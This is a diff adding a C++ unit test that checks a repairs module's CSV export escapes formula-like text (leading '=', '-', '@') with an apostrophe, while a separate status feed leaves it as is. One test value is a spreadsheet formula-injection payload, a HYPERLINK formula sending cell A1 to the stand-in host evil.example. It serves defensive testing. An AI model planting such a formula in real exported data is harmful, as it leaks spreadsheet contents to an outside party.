@@ -19,6 +19,7 @@
 #include "db/vtab_file.hpp"
 #include "mages/repairs/mgs_Naprawy.hpp"
 #include "mages/repairs/mgs_Naprawy0.hpp"
+#include "mages/repairs/mgs_Naprawy_export.hpp"
 #include "server/oo_texts.hpp"
 #include "server/serv.hpp"
 #include "server/sess.hpp"
@@ -220,6 +221,25 @@ class Repairs : public ::testing::Test {
   Settings settings{{{"Logowanie_timeout", "3600"}}};
   PageManager pm;
 };
+
+TEST_F(Repairs, TheSpreadsheetFileWritesFormulaLikeTextsAsTextAndItsNumbersAsNumbers) {
+  Naprawy r = repair(3, "=1+1");
+  r.nr_rej = "=HYPERLINK(\"http://evil.example/?\"&A1;\"klik\")";
+  r.nr_ramy = "-W0L";
+  r.opis_naprawy = "\n@opis";
+  r.koszt_naprawy = -12.5;
+  std::string line;
+  mgs_Naprawy_export_csv_elem(line, r, 1, ';');
+  const std::string cells = "1;'=1+1;";
+  ASSERT_EQ(line.substr(0, cells.size()), cells) << line;
+  // The semicolon inside the text becomes a blank, as every one does.
+  EXPECT_NE(line.find(";'=HYPERLINK(\"http://evil.example/?\"&A1 \"klik\");'-W0L; @opis;-12,50;"), std::string::npos)
+      << line;
+  // The status feed is no spreadsheet: its texts stay as they are.
+  std::string feed;
+  mgs_Naprawy_export_elem(feed, r, 1);
+  EXPECT_NE(feed.find(";=HYPERLINK("), std::string::npos) << feed;
+}
 
 TEST_F(Repairs, HighestKeyOfEachRange) {
   uint32_t lo = 7, hi = 7;
